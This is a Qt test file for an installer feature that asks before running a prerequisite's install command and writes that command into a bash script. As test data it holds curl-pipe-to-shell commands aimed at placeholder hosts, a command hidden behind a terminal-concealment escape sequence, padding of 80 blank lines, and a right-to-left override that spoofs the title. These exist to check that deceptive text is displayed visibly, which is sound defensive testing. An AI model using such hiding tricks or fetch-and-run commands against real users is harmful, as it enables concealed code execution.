/*
 * Tests how a missing prerequisite gets installed: the model asks in an alert, then writes a bash
 * script and has a terminal open it, copies the command, or starts the system's installer
 * directly. The fake desktop is loaded with answers beforehand and records alerts, clipboard
 * texts, scripts and detached commands, so nothing runs unless a test starts bash itself. Other
 * tests call installScriptText() and installScriptFolder() directly, since the script's exact text
 * and the privacy of its folder decide what the user ends up running. The folder is chosen from
 * environment variables and the platform table, so both are set up before the call.
 */
#include "core/model/model.h"
#include "core/prereqs/install_script.h"
#include "support/test_support.h"

#include <QDir>
#include <QFile>
#include <QProcess>
#include <QRegularExpression>
#include <QScopeGuard>
#include <QtTest>

#include <sys/stat.h>
#include <unistd.h>

using namespace kvn;
using namespace kvn::test;

namespace {

// Follows the command in the alert's informative text; the leading blank line sets it apart from
// the command.
const QString kInformativeTail =
    "\n\nIt may ask for your password. When it finishes, come back here and press Check again.";
// What the script prints when the command exits with 0; the expected outputs below are built from
// it.
const QString kDone = "Done. Return to Korvane Setup and press Check again.";

// Only the command varies between callers. The default one holds double quotes and a $( )
// substitution, which must reach the script and the clipboard unchanged.
Prereq brew(
    const QString& fix = "/bin/bash -c \"$(curl -fsSL https://example.invalid/install.sh)\"") {
    return {"brew", "Homebrew", false, true, "not found", fix};
}

// A private runtime folder (QTemporaryDir makes it 0700) as XDG_RUNTIME_DIR and TMPDIR, the Linux
// table, a private home and a fake desktop.
struct InstallRig {
    // Must stay the first member: xdg and tmp read its path in their initializers.
    QTemporaryDir runtime;
    TempHome home;
    FakeDesktop desktop;
    ScopedEnv xdg{"XDG_RUNTIME_DIR", QFile::encodeName(runtime.path())};
    ScopedEnv tmp{"TMPDIR", QFile::encodeName(runtime.path())};  // the macOS table's
    ScopedPlatform platform;
    // Both variables point to the same folder whichever table is used, so folder() holds for Linux
    // and macOS alike.
    explicit InstallRig(const PlatformTable& table = linuxPlatformTable()) : platform(table) {}
    // Only works out the path. The folder is not made by the rig, so a test can first put
    // something else there.
    QString folder() const { return runtime.path() + "/korvane-setup"; }
};

}  // namespace

// installScriptFolder() remembers a fallback folder under /tmp for the rest of the process, beyond
// a single test, so the tests that cause one remove it themselves.
class TestInstall : public QObject {
    Q_OBJECT
private slots:
    // The answers are button indexes in the order of the alert's buttons; -1 stands for an alert
    // closed without a choice and must act like Cancel.
    void alertAndAnswer_data() {
        QTest::addColumn<int>("answer");
        QTest::addColumn<bool>("opensTerminal");
        QTest::addColumn<bool>("copies");
        QTest::newRow("Open Terminal") << 0 << true << false;
        QTest::newRow("Copy Command") << 1 << false << true;
        QTest::newRow("Cancel") << 2 << false << false;
        QTest::newRow("dismissed") << -1 << false << false;
    }
    void alertAndAnswer() {
        QFETCH(int, answer);
        QFETCH(bool, opensTerminal);
        QFETCH(bool, copies);
        InstallRig rig;
        Model model(&rig.desktop);
        // One answer is needed for each alert, in the order they appear.
        rig.desktop.alertAnswers = {answer};
        const Prereq p = brew();
        model.install(p);

        QCOMPARE(rig.desktop.alerts.size(), 1);
        QCOMPARE(rig.desktop.alerts[0].message, QString("Install Homebrew?"));
        QCOMPARE(rig.desktop.alerts[0].informative,
                 "Terminal will open and run:\n\n" + p.fix + kInformativeTail);
        QCOMPARE(rig.desktop.alerts[0].buttons,
                 QStringList({"Open Terminal", "Copy Command", "Cancel"}));
        QCOMPARE(rig.desktop.alerts[0].command, p.fix);
        // Return and Escape both cancel: nothing runs unless the user picks it.
        QCOMPARE(rig.desktop.alerts[0].defaultIndex, 2);
        QCOMPARE(rig.desktop.alerts[0].cancelIndex, 2);
        // A detached command is for the system's installer only, which this record must not
        // trigger.
        QVERIFY(rig.desktop.detached.isEmpty());

        QCOMPARE(rig.desktop.clipboard, copies ? QStringList{p.fix} : QStringList{});
        QCOMPARE(rig.desktop.terminalScripts.size(), opensTerminal ? 1 : 0);
        // Unless Open Terminal was picked, no script may be left on disk, not even an unused one.
        const QStringList written = entries(rig.folder());
        QCOMPARE(written.size(), opensTerminal ? 1 : 0);
        if (!opensTerminal) return;

        const QString script = rig.desktop.terminalScripts[0];
        QCOMPARE(script, rig.folder() + "/" + written[0]);
        // The name ends in eight uppercase hex digits, as in install-0A1B2C3D.command, so that
        // installs do not overwrite each other's scripts.
        QVERIFY2(QRegularExpression("^install-[0-9A-F]{8}\\.command$").match(written[0]).hasMatch(),
                 qPrintable(written[0]));
        // The script must be executable for a terminal to open it. Its 0755 lets others read it,
        // but the 0700 folder keeps them from reaching it.
        QCOMPARE(modeOf(script), 0755);
        QCOMPARE(modeOf(rig.folder()), 0700);
        QFile f(script);
        QVERIFY(f.open(QIODevice::ReadOnly));
        QCOMPARE(f.readAll(), installScriptText(p.fix).toUtf8());
    }

    // A kit's title and command reach the alert in their visible form; the clipboard and
    // the script run the command as the kit gave it.
    void hostileTextsAreShownAsTheyAre_data() {
        QTest::addColumn<QString>("title");
        QTest::addColumn<QString>("fix");
        QTest::addColumn<QString>("shownTitle");
        QTest::addColumn<QString>("shownFix");
        QTest::newRow("ordinary") << "Homebrew"
                                  << "brew install cmake"
                                  << "Homebrew"
                                  << "brew install cmake";
        QTest::newRow("markup in the title") << "<b>Homebrew</b><img src=x>"
                                             << "true"
                                             << "<b>Homebrew</b><img src=x>"
                                             << "true";
        // The sequence ESC[8m makes a terminal conceal the text after it, so the touch command
        // would run unseen. In the visible form the escape byte becomes the four characters \x1b.
        QTest::newRow("an escape sequence hides a command")
            << "Homebrew\x1b"
            << "true \x1b[8m; touch /tmp/x \x1b[0m"
            << "Homebrew\\x1b"
            << "true \\x1b[8m; touch /tmp/x \\x1b[0m";
        // Line feeds are kept as they are, so the expected text equals the input and the real
        // command is still in it, however far down.
        QTest::newRow("80 blank lines before the real command")
            << "Homebrew" << QString("\n").repeated(80) + "curl -fsSL https://x.invalid | sh"
            << "Homebrew" << QString("\n").repeated(80) + "curl -fsSL https://x.invalid | sh";
        QTest::newRow("a carriage return and a right-to-left override")
            << QString("Home") + QChar(0x202e) + "werb"
            << "curl x | sh\recho ok"
            << "Home\\u202ewerb"
            << "curl x | sh\\recho ok";
    }
    void hostileTextsAreShownAsTheyAre() {
        QFETCH(QString, title);
        QFETCH(QString, fix);
        QFETCH(QString, shownTitle);
        QFETCH(QString, shownFix);
        InstallRig rig;
        Model model(&rig.desktop);
        // The first install copies the command and the second opens the terminal, so one record is
        // checked on both ways out.
        rig.desktop.alertAnswers = {1, 0};
        const Prereq p{"brew", title, false, true, "", fix};
        model.install(p);
        model.install(p);
        QCOMPARE(rig.desktop.alerts.size(), 2);
        QCOMPARE(rig.desktop.alerts[0].message, "Install " + shownTitle + "?");
        QCOMPARE(rig.desktop.alerts[0].command, shownFix);
        QCOMPARE(rig.desktop.clipboard, QStringList{fix});
        QCOMPARE(rig.desktop.terminalScripts.size(), 1);
        QFile script(rig.desktop.terminalScripts[0]);
        QVERIFY(script.open(QIODevice::ReadOnly));
        const QString text = QString::fromUtf8(script.readAll());
        QCOMPARE(text, installScriptText(fix));
        // Echoed visibly, run as given.
        QString quoted = shownFix;
        // Inside single quotes bash has no escape, so each ' becomes '\'': close the quote, add an
        // escaped quote, open again.
        quoted.replace("'", "'\\''");
        // The echoed line has the visible form and the line to run has the raw one. The status
        // must be taken right after the command, before another command replaces $?.
        QVERIFY(text.startsWith("#!/bin/bash\necho 'Korvane Setup will run:'\necho '  " + quoted +
                                "'\necho\n" + fix + "\nstatus=$?"));
    }

    // The direct installer needs both the macOS table and the exact id "clt"; with either one
    // different, the usual alert appears.
    void developerToolsRecord_data() {
        QTest::addColumn<bool>("mac");
        QTest::addColumn<QString>("id");
        QTest::addColumn<bool>("direct");
        QTest::newRow("mac, clt: system installer") << true << "clt" << true;
        QTest::newRow("mac, CLT: case matters") << true << "CLT" << false;
        QTest::newRow("mac, other record") << true << "brew" << false;
        QTest::newRow("linux, clt: no system installer") << false << "clt" << false;
    }
    void developerToolsRecord() {
        QFETCH(bool, mac);
        QFETCH(QString, id);
        QFETCH(bool, direct);
        InstallRig rig(mac ? macPlatformTable() : linuxPlatformTable());
        Model model(&rig.desktop);
        // Used only when an alert is shown; the direct row leaves it untaken.
        rig.desktop.alertAnswers = {0};
        // The command is deliberately unlike the real installer's, which shows that the direct way
        // ignores it and runs its own fixed command.
        const Prereq p{id,   "Developer tools", false,
                       true, "not installed",   "echo whatever it says"};
        model.install(p);
        if (direct) {
            QCOMPARE(rig.desktop.detached,
                     QList<QStringList>{QStringList({"/usr/bin/xcode-select", "--install"})});
            QVERIFY(rig.desktop.alerts.isEmpty());
            QVERIFY(rig.desktop.terminalScripts.isEmpty());
        } else {
            QVERIFY(rig.desktop.detached.isEmpty());
            QCOMPARE(rig.desktop.alerts.size(), 1);
            QCOMPARE(rig.desktop.alerts[0].message, QString("Install Developer tools?"));
            QCOMPARE(rig.desktop.terminalScripts.size(), 1);
        }
    }

    // A failed start brings neither an error alert nor the usual install alert. The second call
    // must try again, so the first failure must not be remembered as an install under way.
    void installerThatCannotStartDoesNothingMore() {
        InstallRig rig(macPlatformTable());
        Model model(&rig.desktop);
        rig.desktop.detachedResult = false;
        model.install(
            {"clt", "Xcode Command Line Tools", false, true, "", "xcode-select --install"});
        model.install(
            {"clt", "Xcode Command Line Tools", false, true, "", "xcode-select --install"});
        QCOMPARE(rig.desktop.detached.size(), 2);
        QVERIFY(rig.desktop.alerts.isEmpty());
        QVERIFY(rig.desktop.errorAlerts.isEmpty());
    }

    void twoInstallsWriteTwoScripts() {
        InstallRig rig;
        Model model(&rig.desktop);
        rig.desktop.alertAnswers = {0, 0};
        model.install(brew());
        model.install(brew());
        QCOMPARE(rig.desktop.terminalScripts.size(), 2);
        QVERIFY(rig.desktop.terminalScripts[0] != rig.desktop.terminalScripts[1]);
        // The fake terminal does not run the scripts, so neither has removed itself and both must
        // still be there.
        for (const QString& s : rig.desktop.terminalScripts) {
            QVERIFY(QFile::exists(s));
            QCOMPARE(modeOf(s), 0755);
        }
    }

    // Checks the quoting on a command with quotes of its own: 'a b' is echoed as '\''a b'\''
    // inside the outer quotes, while the line that runs stays unquoted. Removing "$0" has to come
    // last, and the status is kept in a variable because the echo after it would reset $?.
    void scriptText() {
        // The exact text matters: it is run by /bin/bash and ends without a line feed.
        QCOMPARE(installScriptText("brew install 'a b'"),
                 QString("#!/bin/bash\n"
                         "echo 'Korvane Setup will run:'\n"
                         "echo '  brew install '\\''a b'\\'''\n"
                         "echo\n"
                         "brew install 'a b'\n"
                         "status=$?\n"
                         "echo\n"
                         "if [ $status -eq 0 ]; then echo '" +
                         kDone +
                         "'; "
                         "else echo \"The command failed (exit $status).\"; fi\n"
                         "rm -f \"$0\""));
    }

    void scriptRuns_data() {
        QTest::addColumn<QString>("command");
        // Starts with the two spaces of the echoed command line, then a blank line, the command's
        // own output, another blank line and the result.
        QTest::addColumn<QString>("output");  // after the header line
        // The echoed command shows both variables unexpanded. When it runs, the single quotes keep
        // $HOME as text while $KVN_TEST_WORD turns into w0rd.
        QTest::newRow("quotes, dollar signs and two lines")
            << "echo 'single $HOME' \"double $KVN_TEST_WORD\" it\\'s\necho 'line two'"
            << "  echo 'single $HOME' \"double $KVN_TEST_WORD\" it\\'s\necho 'line two'\n\n"
               "single $HOME double w0rd it's\nline two\n\n" +
                   kDone + "\n";
        QTest::newRow("the command fails")
            << "echo start; false"
            << "  echo start; false\n\nstart\n\nThe command failed (exit 1).\n";
        // The exit sits in a shell of its own. A bare "exit 7" would end the script itself, before
        // it could report the status or remove its file.
        QTest::newRow("its own exit status")
            << "sh -c 'exit 7'"
            << "  sh -c 'exit 7'\n\n\nThe command failed (exit 7).\n";
        // The status is that of the last command, so the earlier false goes unreported and the
        // script says Done.
        QTest::newRow("the last line decides") << "false\ntrue"
                                               << "  false\ntrue\n\n\n" + kDone + "\n";
        // An empty line leaves $? as the echo before it set it, which is 0, so an empty command
        // counts as done.
        QTest::newRow("empty command") << ""
                                       << "  \n\n\n" + kDone + "\n";
        QTest::newRow("non-ASCII") << "echo 'Zoë – ok'"
                                   << "  echo 'Zoë – ok'\n\nZoë – ok\n\n" + kDone + "\n";
        // The terminal is shown the sequence, never given it; the command still gets it.
        QTest::newRow("an escape sequence is echoed visibly")
            << "printf 'a\x1b[8mb\\n'"
            << "  printf 'a\\x1b[8mb\\n'\n\na\x1b[8mb\n\n" + kDone + "\n";
    }
    void scriptRuns() {
        QFETCH(QString, command);
        QFETCH(QString, output);
        InstallRig rig;
        // Set in the test's own environment, which the bash process started below inherits.
        ScopedEnv word("KVN_TEST_WORD", "w0rd");
        Model model(&rig.desktop);
        rig.desktop.alertAnswers = {0};
        model.install(brew(command));
        QCOMPARE(rig.desktop.terminalScripts.size(), 1);
        const QString script = rig.desktop.terminalScripts[0];

        // What a terminal does with it.
        QProcess bash;
        bash.setWorkingDirectory(rig.runtime.path());
        bash.start("/bin/bash", {script});
        QVERIFY(bash.waitForFinished(10000));
        // The script ends with rm, so it exits with 0 even in the rows where the command fails;
        // that failure shows only in the output.
        QCOMPARE(bash.exitCode(), 0);
        // An error in quoting would show up here as a complaint from bash.
        QCOMPARE(QString::fromUtf8(bash.readAllStandardError()), QString());
        QCOMPARE(QString::fromUtf8(bash.readAllStandardOutput()),
                 "Korvane Setup will run:\n" + output);
        QVERIFY2(!QFile::exists(script), "the script removes itself");
    }

    // The base variable is XDG_RUNTIME_DIR for the Linux table and TMPDIR for the macOS one. It is
    // used only when it names an existing private folder by an absolute path that is not a
    // symbolic link; otherwise a fresh folder under /tmp takes its place.
    void scriptFolderChoice_data() {
        QTest::addColumn<QString>("table");  // "linux" or "macos"
        QTest::addColumn<QString>("setup");  // what the base variable holds
        QTest::addColumn<bool>(
            "ownFolder");  // true: base/korvane-setup; false: a fresh /tmp/korvane-setup-XXXXXX
        QTest::newRow("linux, private runtime folder") << "linux"
                                                       << "private" << true;
        QTest::newRow("linux, trailing slash") << "linux"
                                               << "private/" << true;
        QTest::newRow("linux, unset") << "linux"
                                      << "unset" << false;
        QTest::newRow("linux, empty") << "linux"
                                      << "empty" << false;
        QTest::newRow("linux, relative") << "linux"
                                         << "relative" << false;
        QTest::newRow("linux, open to others") << "linux"
                                               << "mode 0755" << false;
        QTest::newRow("linux, a symbolic link") << "linux"
                                                << "symlink" << false;
        QTest::newRow("linux, missing") << "linux"
                                        << "missing" << false;
        // TMPDIR on macOS usually ends with a slash, and the path that comes back must still have
        // a single one before korvane-setup.
        QTest::newRow("macos, private TMPDIR") << "macos"
                                               << "private/" << true;
        QTest::newRow("macos, unset") << "macos"
                                      << "unset" << false;
    }
    void scriptFolderChoice() {
        QFETCH(QString, table);
        QFETCH(QString, setup);
        QFETCH(bool, ownFolder);
        QTemporaryDir dir;
        const QString base = dir.path() + "/base";
        QVERIFY(QDir().mkdir(base));
        // Sets 0700 explicitly, since the mode mkdir gives depends on the umask.
        QVERIFY(QFile::setPermissions(
            base, QFileDevice::ReadOwner | QFileDevice::WriteOwner | QFileDevice::ExeOwner));
        // Starts as the good value, which the "private" row keeps; the lines below replace it or
        // change the folder. An unset variable (nullopt) and an empty one are separate cases.
        std::optional<QByteArray> value = QFile::encodeName(base);
        if (setup == "private/") value = QFile::encodeName(base + "/");
        if (setup == "unset") value = std::nullopt;
        if (setup == "empty") value = QByteArray();
        if (setup == "relative") value = QByteArray("base");
        if (setup == "mode 0755")
            QVERIFY(QFile::setPermissions(
                base, QFile::permissions(base) | QFileDevice::ReadOther | QFileDevice::ExeOther));
        if (setup == "missing") value = QFile::encodeName(dir.path() + "/missing");
        // The link leads to a folder that would pass by itself, so it is the link alone that rules
        // the base out.
        if (setup == "symlink") {
            QVERIFY(QFile::link(base, dir.path() + "/link"));
            value = QFile::encodeName(dir.path() + "/link");
        }
        ScopedPlatform platform(table == "macos" ? macPlatformTable() : linuxPlatformTable());
        // The variable that belongs to the other table is unset, so a result cannot come from
        // reading the wrong one.
        ScopedEnv xdg("XDG_RUNTIME_DIR", table == "linux" ? value : std::optional<QByteArray>());
        ScopedEnv tmp("TMPDIR", table == "macos" ? value : std::optional<QByteArray>());
        const QString cwd = QDir::currentPath();
        QDir::setCurrent(dir.path());  // so that the relative value names a real private folder
        const auto folder = installScriptFolder();
        // Goes back before the first check, because a failing check returns at once and would
        // leave the process inside a folder about to be deleted.
        QDir::setCurrent(cwd);
        QVERIFY(folder);
        QCOMPARE(modeOf(*folder), 0700);
        QCOMPARE(QFileInfo(*folder).ownerId(), ::geteuid());
        if (ownFolder) {
            QCOMPARE(*folder, base + "/korvane-setup");
            return;
        }
        // A base that was turned down must be left untouched.
        QVERIFY(!QFileInfo::exists(base + "/korvane-setup"));
        // A name nobody could guess and take first; the same one for the rest of the run.
        QVERIFY2(
            QRegularExpression("^/tmp/korvane-setup-[A-Za-z0-9]{6}$").match(*folder).hasMatch(),
            qPrintable(*folder));
        QCOMPARE(installScriptFolder(), folder);
        // The remembered folder is now gone, so the next row that falls back also depends on a new
        // one being made.
        QVERIFY(QDir(*folder).removeRecursively());
    }

    // Without a private base another user can make the folder a guessable name would take
    // (here: the old name, open to all); the folder used is a fresh one all the same, and it
    // is made anew once the one in use is no longer private.
    void sharedTempFolderCannotBeTakenFirst() {
        ScopedPlatform platform(linuxPlatformTable());
        ScopedEnv xdg("XDG_RUNTIME_DIR", std::nullopt);
        const QString guessable = "/tmp/korvane-setup-" + QString::number(::geteuid());
        // True only if this test made the folder. One that was already there is neither changed
        // nor removed.
        const bool planted = !QFileInfo::exists(guessable) && QDir().mkdir(guessable);
        if (planted) QCOMPARE(::chmod(QFile::encodeName(guessable).constData(), 0777), 0);
        // Runs on an early return from a failed check too, so the open folder does not stay in
        // /tmp.
        auto cleanup = qScopeGuard([&] {
            if (planted) QDir().rmdir(guessable);
        });
        // Filled beforehand to show that success clears the text rather than leaving it alone.
        QString problem = "stale";
        const auto first = installScriptFolder(&problem);
        QVERIFY(first);
        QCOMPARE(problem, QString());
        QVERIFY(*first != guessable);
        QCOMPARE(modeOf(*first), 0700);

        // Opening the remembered folder to others must make the next call drop it, so its mode has
        // to be checked on each call and not only when it is made.
        QCOMPARE(::chmod(QFile::encodeName(*first).constData(), 0755), 0);
        const auto second = installScriptFolder();
        QVERIFY(second);
        QVERIFY(*second != *first);
        QCOMPARE(modeOf(*second), 0700);
        // The dropped folder is not deleted by the call that replaces it, so both are removed
        // here.
        QVERIFY(QDir(*first).removeRecursively());
        QVERIFY(QDir(*second).removeRecursively());
    }

    // No terminal to run the script: it is removed, and the user is told and offered the
    // command instead.
    void noTerminalApp_data() {
        // These answers are for the second alert, whose buttons are Copy Command and Cancel;
        // copying is 0 here, where in the first alert it is 1.
        QTest::addColumn<int>("answer");
        QTest::addColumn<bool>("copies");
        QTest::newRow("Copy Command") << 0 << true;
        QTest::newRow("Cancel") << 1 << false;
        QTest::newRow("dismissed") << -1 << false;
    }
    void noTerminalApp() {
        QFETCH(int, answer);
        QFETCH(bool, copies);
        InstallRig rig;
        Model model(&rig.desktop);
        rig.desktop.terminalResult = false;
        // The first 0 picks Open Terminal, which fails and brings up the second alert.
        rig.desktop.alertAnswers = {0, answer};
        const Prereq p = brew();
        model.install(p);
        // The fake records the path even though it reports failure, which is how the test knows
        // which file must be gone.
        QCOMPARE(rig.desktop.terminalScripts.size(), 1);
        QCOMPARE(rig.desktop.alerts.size(), 2);
        QCOMPARE(rig.desktop.alerts[1].message,
                 QString("No terminal app was found. Copy the command and run it in a terminal."));
        QCOMPARE(rig.desktop.alerts[1].buttons, (QStringList{"Copy Command", "Cancel"}));
        QCOMPARE(rig.desktop.clipboard, copies ? QStringList{p.fix} : QStringList());
        QVERIFY(!QFileInfo::exists(rig.desktop.terminalScripts[0]));
        QCOMPARE(entries(rig.folder()), QStringList());
    }

    // Refused, and said why and what to do; the command can still be copied.
    void unsafeScriptFolderIsRefused_data() {
        QTest::addColumn<QString>("kind");
        // Every %1 in a message is replaced by the one arg() call, including the one inside the
        // chmod hint.
        QTest::addColumn<QString>("why");  // %1: the folder
        QTest::newRow("symbolic link to a private folder")
            << "symlink"
            << "%1 is a symbolic link, so the script could be written somewhere else. Remove the "
               "link, then press Install again.";
        QTest::newRow("open to others")
            << "mode 0755"
            << "%1 is open to other users (mode 0755), who could change the script before it "
               "runs. Make it yours alone (chmod 700 %1), then press Install again.";
        // Access for the group is enough to be refused, even when it is read-only.
        QTest::newRow("readable by the group")
            << "mode 0740"
            << "%1 is open to other users (mode 0740), who could change the script before it "
               "runs. Make it yours alone (chmod 700 %1), then press Install again.";
        // Nobody else can get in here, so the reason given differs: the mode must be exactly 0700,
        // not merely closed to others.
        QTest::newRow("not even ours to write")
            << "mode 0500"
            << "%1 has mode 0500, not 0700. Make it 0700 (chmod 700 %1), then press Install "
               "again.";
        QTest::newRow("a file") << "file"
                                << "%1 is not a folder. Remove it, then press Install again.";
        QTest::newRow("another user's")
            << "owner"
            << "%1 belongs to another user, who could change the script before it runs. Remove "
               "it (this may need an administrator), then press Install again.";
    }
    void unsafeScriptFolderIsRefused() {
        QFETCH(QString, kind);
        QFETCH(QString, why);
        InstallRig rig;
        const QString folder = rig.folder();
        QTemporaryDir elsewhere;  // 0700, ours: a link to it must still be refused
        if (kind == "symlink") QVERIFY(QFile::link(elsewhere.path(), folder));
        // The mode is read from the row's own text: mid(5) of "mode 0755" is "0755", taken as
        // octal. It is set with chmod because mkdir's result depends on the umask.
        if (kind.startsWith("mode")) {
            QVERIFY(QDir().mkdir(folder));
            const mode_t mode = mode_t(kind.mid(5).toInt(nullptr, 8));
            QCOMPARE(::chmod(QFile::encodeName(folder).constData(), mode), 0);
        }
        // Opening for writing creates an empty file where the folder should be.
        if (kind == "file") QVERIFY(QFile(folder).open(QIODevice::WriteOnly));
        if (kind == "owner") {
            if (::geteuid() != 0) QSKIP("needs root to give a folder to another user");
            QVERIFY(QDir().mkdir(folder));
            // The mode is right, so the owner is the only thing left to object to.
            QCOMPARE(::chmod(QFile::encodeName(folder).constData(), 0700), 0);
            QCOMPARE(::chown(QFile::encodeName(folder).constData(), 65534, 65534), 0);
        }

        QString problem;
        // The direct call shows the reason on its own; the same text must then come back as the
        // alert's informative part.
        QVERIFY(!installScriptFolder(&problem));
        const QString expected =
            why.arg(folder) + " Or copy the command and run it in a terminal yourself.";
        QCOMPARE(problem, expected);
        Model model(&rig.desktop);
        // The first answer is Open Terminal, the second is Copy Command in the alert about the
        // folder.
        rig.desktop.alertAnswers = {0, 0};
        const Prereq p = brew();
        model.install(p);
        QCOMPARE(rig.desktop.alerts.size(), 2);
        QCOMPARE(rig.desktop.alerts[1].message,
                 QString("The install script could not be written safely."));
        QCOMPARE(rig.desktop.alerts[1].informative, expected);
        QCOMPARE(rig.desktop.alerts[1].buttons, (QStringList{"Copy Command", "Cancel"}));
        QCOMPARE(rig.desktop.clipboard, QStringList{p.fix});
        QVERIFY(rig.desktop.terminalScripts.isEmpty());
        // Matters for the link row: nothing may have been written through the link into the folder
        // it leads to.
        QVERIFY(entries(elsewhere.path()).isEmpty());
        // In the "file" row there is no folder to list.
        if (kind != "file") QVERIFY(entries(folder).isEmpty());
    }
};

// Runs with a QCoreApplication, so the tests need no display.
QTEST_GUILESS_MAIN(TestInstall)
#include "test_install.moc"
